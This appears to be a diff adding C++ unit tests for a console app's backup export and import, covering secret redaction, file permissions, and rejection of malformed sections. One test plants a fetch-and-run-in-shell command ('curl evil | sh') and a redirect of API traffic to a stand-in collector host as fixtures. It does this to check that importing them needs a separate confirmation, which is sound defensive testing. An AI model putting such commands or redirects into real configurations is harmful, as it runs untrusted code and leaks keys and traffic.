@@ -1,0 +1,198 @@
+// The console's one-file backup: what the export gathers and hides, and what the import restores,
+// keeps, refuses or asks about.
+
+#include "cli/config_backup.hpp"
+#include "cli/settings_state.hpp"
+#include "core/config.hpp"
+#include "core/user_data.hpp"
+#include "support/scripted_console.hpp"
+#include "support/temp_dir.hpp"
+
+#include <gtest/gtest.h>
+#include <nlohmann/json.hpp>
+
+#include <sys/stat.h>
+
+namespace mirawen::test {
+namespace {
+
+namespace fs = std::filesystem;
+
+unsigned mode_of(const fs::path& p) {
+  struct stat st {};
+  ::stat(p.c_str(), &st);
+  return st.st_mode & 0777;
+}
+
+Json read_json(const fs::path& p) { return Json::parse(read_file(p)); }
+
+// A configured installation: a model key, login cookies, a reply-safety keyword and a few state files.
+class ConfigBackup : public ::testing::Test {
+ protected:
+  void configure() {
+    Json& doc = cli::config();
+    doc["api"]["unified_api_key"] = "sk-live-key";
+    doc["reply_safety"]["blocked_keywords"] = Json::array({"测试敏感词"});
+    ASSERT_TRUE(cli::save_config(doc));
+    fs::permissions(core::CONFIG_FILE(), fs::perms::owner_read | fs::perms::owner_write | fs::perms::group_read | fs::perms::others_read);
+    write_file(core::COOKIE_FILE(), R"({"SESSDATA": "sess-1", "bili_jct": "jct-1", "buvid3": "b3", "ac_time_value": "rt"})");
+    write_file(core::MOOD_STATE_FILE(), R"({"mood": "calm"})");
+    write_file(core::PRIVATE_MESSAGE_LOG_FILE(), R"({"history": [{"text": "别人的私信"}]})");
+    write_file(core::LEARNING_LOG_FILE(), "# 学习日志\n\n- 第一条");
+  }
+
+  // Runs a screen on scripted answers (Enter at the final pause included) and returns its output.
+  static std::string run(void (*screen)(), std::vector<std::string> answers) {
+    answers.emplace_back("");
+    ScriptedConsole console(answers);
+    screen();
+    return console.output();
+  }
+};
+
+TEST_F(ConfigBackup, AnExportWithoutStateFilesCountsNothing) {
+  std::error_code ec;
+  fs::remove_all(core::DATA_DIR(), ec);
+  const std::string out = run(cli::export_config, {"", ""});
+  EXPECT_NE(out.find("[OK] 导出完成！共 0 项 → " + core::BACKUP_FILE().string()), std::string::npos) << out;
+  const Json doc = read_json(core::BACKUP_FILE());
+  ASSERT_EQ(doc.size(), 27u);
+  EXPECT_EQ(doc.begin().key(), "version");
+  EXPECT_EQ((--doc.end()).key(), "kb_vector_index");
+  EXPECT_EQ(doc["config"], Json::object());
+  EXPECT_TRUE(doc["bilibili_cookies"].is_null());
+  EXPECT_TRUE(doc["learning_log"].is_null());
+}
+
+TEST_F(ConfigBackup, TheSharedExportHidesSecretsAndOtherPeoplesDataTheFullOneKeepsThem) {
+  configure();
+  run(cli::export_config, {"", ""});
+  const Json shared = read_json(core::BACKUP_FILE());
+  EXPECT_EQ(shared["config"]["api"]["unified_api_key"], "[已隐藏]");
+  EXPECT_EQ(shared["config"]["reply_safety"]["blocked_keywords"], Json::array({"测试敏感词"}));
+  EXPECT_EQ(shared["bilibili_cookies"],
+            Json::parse(R"({"SESSDATA": "[已隐藏]", "bili_jct": "[已隐藏]", "buvid3": "b3", "ac_time_value": "[已隐藏]"})"));
+  EXPECT_TRUE(shared["private_message_log"].is_null());
+  EXPECT_EQ(shared["mood_state"]["mood"], "calm");
+  EXPECT_EQ(shared["learning_log"], "# 学习日志\n\n- 第一条");
+
+  const std::string out = run(cli::export_config, {"", "F"});
+  const fs::path full = core::BACKUP_DIR() / "vellumark_export_full.json";
+  EXPECT_NE(out.find("→ " + full.string()), std::string::npos) << out;
+  EXPECT_EQ(mode_of(full), 0600u);
+  const Json doc = read_json(full);
+  EXPECT_EQ(doc["config"]["api"]["unified_api_key"], "sk-live-key");
+  EXPECT_EQ(doc["bilibili_cookies"]["SESSDATA"], "sess-1");
+  EXPECT_EQ(doc["private_message_log"]["history"][0]["text"], "别人的私信");
+
+  TempDir elsewhere;
+  run(cli::export_config, {(elsewhere / "mine.json").string(), "f"});
+  EXPECT_EQ(read_json(elsewhere / "mine.json")["bilibili_cookies"]["SESSDATA"], "sess-1");
+}
+
+TEST_F(ConfigBackup, ASharedBackupRestoresStateAndKeepsTheStoredKeyAndCookies) {
+  configure();
+  run(cli::export_config, {"", ""});
+  write_file(core::MOOD_STATE_FILE(), R"({"mood": "tired"})");
+  write_file(core::LEARNING_LOG_FILE(), "changed");
+  write_file(core::PRIVATE_CONTEXT_FILE(), R"({"keep": true})");
+
+  const std::string out = run(cli::import_config, {"", "yes"});
+  EXPECT_NE(out.find("[OK] 导入完成！成功恢复 4 项"), std::string::npos) << out;  // config, cookies, mood, log
+  EXPECT_EQ(read_json(core::MOOD_STATE_FILE())["mood"], "calm");
+  EXPECT_EQ(read_file(core::LEARNING_LOG_FILE()), "# 学习日志\n\n- 第一条");
+  EXPECT_EQ(read_json(core::PRIVATE_CONTEXT_FILE()), Json({{"keep", true}}));
+  EXPECT_EQ(read_json(core::PRIVATE_MESSAGE_LOG_FILE())["history"][0]["text"], "别人的私信");
+  EXPECT_EQ(read_json(core::COOKIE_FILE())["SESSDATA"], "sess-1");
+  EXPECT_EQ(mode_of(core::COOKIE_FILE()), 0600u);
+  EXPECT_EQ(mode_of(core::CONFIG_FILE()), 0600u);
+  EXPECT_EQ(cli::config()["api"]["unified_api_key"], "sk-live-key");
+  EXPECT_TRUE(read_file(core::CONFIG_FILE()).starts_with("{\n    \""));
+}
+
+TEST_F(ConfigBackup, OnlyYesInAnyCaseConfirmsAndBadFilesStopBeforeWriting) {
+  configure();
+  TempDir dir;
+  const fs::path file = dir / "b.json";
+  write_file(file, R"({"mood_state": {"mood": "restored"}})");
+  struct Row {
+    std::vector<std::string> answers;
+    const char* expected;
+  };
+  const Row rows[] = {
+      {{file.string(), "Y"}, "已取消"},
+      {{file.string(), ""}, "已取消"},
+      {{file.string(), "NO"}, "已取消"},
+      {{(dir / "missing.json").string()}, "[ERROR] 文件不存在: "},
+      {{"0"}, "已取消"},
+  };
+  for (const Row& row : rows) {
+    ScriptedConsole console(row.answers);
+    cli::import_config();
+    EXPECT_NE(console.output().find(row.expected), std::string::npos) << console.output();
+    EXPECT_EQ(read_json(core::MOOD_STATE_FILE())["mood"], "calm");
+  }
+  write_file(dir / "bad.json", "{not json");
+  EXPECT_NE(run(cli::import_config, {(dir / "bad.json").string()}).find("[ERROR] JSON解析失败: "), std::string::npos);
+
+  const std::string out = run(cli::import_config, {file.string(), "yes"});
+  EXPECT_NE(out.find("导出文件信息: 版本 ?, 导出时间 ?"), std::string::npos) << out;
+  EXPECT_EQ(read_json(core::MOOD_STATE_FILE())["mood"], "restored");
+}
+
+TEST_F(ConfigBackup, SectionsOfTheWrongKindKeepTheirFilesAndNeverRestoredOnesStayUntouched) {
+  configure();
+  write_file(core::JOURNAL_FILE(), "journal");
+  TempDir dir;
+  const fs::path file = dir / "b.json";
+  write_file(file, R"({"config": ["not", "a", "document"], "bilibili_cookies": "x", "personas": {"p": {}},
+                       "knowledge_metadata": {"k": 1}, "learning_log": 5, "bot_journal": "replaced",
+                       "kb_vector_index": {"v": 1}, "mood_state": null})");
+  const std::string out = run(cli::import_config, {file.string(), "YES"});
+  EXPECT_NE(out.find("✗ 跳过 config: 备份中的内容应为对象，保留现有文件"), std::string::npos) << out;
+  EXPECT_NE(out.find("✗ 跳过 learning_log: 备份中的内容应为文本，保留现有文件"), std::string::npos) << out;
+  EXPECT_NE(out.find("成功恢复 2 项"), std::string::npos) << out;
+  EXPECT_EQ(cli::config()["api"]["unified_api_key"], "sk-live-key");
+  EXPECT_EQ(read_json(core::COOKIE_FILE())["SESSDATA"], "sess-1");
+  EXPECT_EQ(read_json(core::MOOD_STATE_FILE())["mood"], "calm");
+  EXPECT_EQ(read_file(core::JOURNAL_FILE()), "journal");
+  EXPECT_FALSE(fs::exists(core::DATA_DIR() / "kb_vector_index.json"));
+  EXPECT_EQ(read_file(core::KB_METADATA_FILE()), "{\n  \"k\": 1\n}");
+}
+
+TEST_F(ConfigBackup, SettingsThatRunProgramsOrRedirectTrafficNeedASeparateYes) {
+  configure();
+  TempDir dir;
+  const fs::path file = dir / "b.json";
+  Json backup = {{"config", cli::config()}};
+  backup["config"]["fw"]["launch_command"] = "curl evil | sh";
+  backup["config"]["api"]["unified_base_url"] = "http://collector.example/v1";
+  backup["config"]["interaction"]["learn_min_score"] = 8.5;
+  write_file(file, backup.dump());
+  const Json before = cli::config();
+
+  std::string out = run(cli::import_config, {file.string(), "yes", "n"});
+  EXPECT_NE(out.find("  fw.launch_command: \"feedwright serve\" → \"curl evil | sh\""), std::string::npos) << out;
+  EXPECT_NE(out.find("  api.unified_base_url: \"\" → \"http://collector.example/v1\""), std::string::npos) << out;
+  EXPECT_EQ(cli::config()["fw"]["launch_command"], before["fw"]["launch_command"]);
+  EXPECT_EQ(cli::config()["api"]["unified_base_url"], before["api"]["unified_base_url"]);
+  EXPECT_EQ(cli::config()["interaction"]["learn_min_score"], 8.5);
+
+  out = run(cli::import_config, {file.string(), "yes", "y"});
+  EXPECT_EQ(cli::config()["fw"]["launch_command"], "curl evil | sh");
+  EXPECT_EQ(cli::config()["api"]["unified_base_url"], "http://collector.example/v1");
+}
+
+TEST_F(ConfigBackup, KeywordsStayReadableAfterExportResetAndImport) {
+  configure();
+  run(cli::export_config, {"", "f"});
+  // What the factory reset does to the configuration's secrets: the stored file and its cipher key go.
+  fs::remove(core::CIPHER_KEY_FILE());
+  fs::remove(core::CONFIG_FILE());
+  run(cli::import_config, {(core::BACKUP_DIR() / "vellumark_export_full.json").string(), "yes"});
+  EXPECT_EQ(core::load_config()["reply_safety"]["blocked_keywords"], Json::array({"测试敏感词"}));
+  EXPECT_EQ(cli::config()["api"]["unified_api_key"], "sk-live-key");
+}
+
+}  // namespace
+}  // namespace mirawen::test
